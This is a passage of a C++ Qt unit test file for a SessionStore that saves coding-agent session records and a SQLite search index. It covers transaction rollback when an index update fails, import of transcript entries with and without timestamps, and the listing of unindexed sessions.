    // A plain table in place of the full-text one, whose check refuses one summary: the insert that
    // replaces a row fails after the old row was deleted, inside the same transaction.
    cleanup();
    m_dir = std::make_unique<QTemporaryDir>();
    // A plain table under the index's name. Its CHECK refuses the summary 'refused', which makes
    // the insert of the second update fail.
    QVERIFY(exec(path(), QStringLiteral("CREATE TABLE session_search (session_id, project_name, project_dir, "
                                        "git_branch, prompts, tool_history, summary CHECK (summary IS NOT 'refused'))")));
    // The store opens on the prepared file and uses the table already there.
    m_store = std::make_unique<SessionStore>(path(), [] { return fakeNow; });
    store().open();
    store().save(*makeSession(QStringLiteral("k")));
    store().updateSearchIndex(QStringLiteral("k"), QStringLiteral("kept"), std::nullopt, QStringLiteral("fine"));
    // The old row is deleted and the insert then fails inside the same transaction. The rollback
    // brings back "kept".
    store().updateSearchIndex(QStringLiteral("k"), QStringLiteral("lost?"), std::nullopt, QStringLiteral("refused"));

    QCOMPARE(query(path(), QStringLiteral("SELECT prompts, summary FROM session_search")), (Rows{{"kept", "fine"}}));
    QVERIFY(logText().contains(QStringLiteral("SessionStore: failed to update search index for k: ")));
    // The connection is usable afterwards: no transaction was left open.
    store().updateSearchIndex(QStringLiteral("k"), QStringLiteral("next"), std::nullopt, QStringLiteral("ok"));
    QCOMPARE(query(path(), QStringLiteral("SELECT prompts FROM session_search")), (Rows{{"next"}}));
}

void TestSessionStore::importTranscriptEntry()
{
    // "known" already has a session row, so its entry must only add index data.
    store().save(*makeSession(QStringLiteral("known")));
    const TranscriptEntry known{QStringLiteral("known"), QStringLiteral("/other"), QStringLiteral("other"),
                                QStringLiteral("dev"), QStringLiteral("prompt"), QStringLiteral("Read"),
                                QStringLiteral("sum"), QStringLiteral("2025-01-01T00:00:00.000Z"), std::nullopt,
                                QStringLiteral("/t/known.jsonl")};
    const TranscriptEntry fresh{QStringLiteral("fresh"), QStringLiteral("/p/fresh"), QStringLiteral("fresh"),
                                std::nullopt, QStringLiteral("hello there"), QStringLiteral("Bash"), std::nullopt,
                                QStringLiteral("2025-01-01T00:00:00.000Z"), QStringLiteral("2025-01-01T01:00:00.000Z"),
                                QStringLiteral("/t/fresh.jsonl")};
    const TranscriptEntry timeless{QStringLiteral("timeless"), QStringLiteral("/p"), QStringLiteral("p"),
                                   std::nullopt, QStringLiteral("untimed words"), QString(), std::nullopt,
                                   std::nullopt, std::nullopt, QStringLiteral("/t/timeless.jsonl")};
    // "known" has a row, "fresh" has start and end times but no row, and "timeless" has no times
    // at all.
    store().importTranscriptEntry(known);
    store().importTranscriptEntry(fresh);
    store().importTranscriptEntry(timeless);

    // The existing row keeps its project dir and its created_at of sixty seconds before the fixed
    // clock.
    QCOMPARE(query(path(), QStringLiteral("SELECT project_dir, created_at FROM sessions WHERE id = 'known'")),
             (Rows{{"/work/app", "2026-03-10T11:59:00.250Z"}}));
    // The entry's second, third and fourth values become project dir, name and branch (NULL when
    // absent). Its eighth and ninth are start and end, and the end also sets updated_at. Status is
    // ready and the agent tool is the column default.
    QCOMPARE(query(path(), QStringLiteral("SELECT session_id, agent_tool, project_dir, project_name, status, "
                                          "transcript_path, git_branch, created_at, updated_at, ended_at "
                                          "FROM sessions WHERE id = 'fresh'")),
             (Rows{{"fresh", "claude-code", "/p/fresh", "fresh", "ready", "/t/fresh.jsonl", QVariant(),
                    "2025-01-01T00:00:00.000Z", "2025-01-01T01:00:00.000Z", "2025-01-01T01:00:00.000Z"}}));
    // An entry without a start time gets no session row, only an index row.
    QCOMPARE(value(path(), QStringLiteral("SELECT count(*) FROM sessions WHERE id = 'timeless'")).toInt(), 0);
    QCOMPARE(store().indexedSessionIDs(), (QSet<QString>{"known", "fresh", "timeless"}));
    // Without a session row, search does not return the timeless entry, though indexedSessionIDs
    // lists it.
    QVERIFY(store().search(QStringLiteral("untimed"), 20).isEmpty());
    QCOMPARE(store().search(QStringLiteral("hello"), 20).size(), 1);

    // clearSearchIndex removes every index row, so no session counts as indexed.
    store().clearSearchIndex();
    QVERIFY(store().indexedSessionIDs().isEmpty());
}

void TestSessionStore::unindexedSessions()
{
    // One ended session with an index row, one ended without, and a running one without.
    auto endedIndexed = makeSession(QStringLiteral("ended-indexed"));
    endedIndexed->setEndedAt(fakeNow);
    auto endedBare = makeSession(QStringLiteral("ended-bare"));
    endedBare->setEndedAt(fakeNow);
    store().save(*endedIndexed);
    store().save(*endedBare);
    store().save(*makeSession(QStringLiteral("running")));
    store().updateSearchIndex(QStringLiteral("ended-indexed"), QStringLiteral("p"), std::nullopt, std::nullopt);
    // Sessions with no index row are listed, whether ended or running; the one indexed session is
    // left out.
    QCOMPARE(store().unindexedSessionIDs(), (QStringList{QStringLiteral("ended-bare"), QStringLiteral("running")}));
}

QTEST_GUILESS_MAIN(TestSessionStore)
#include "tst_sessionstore.moc"
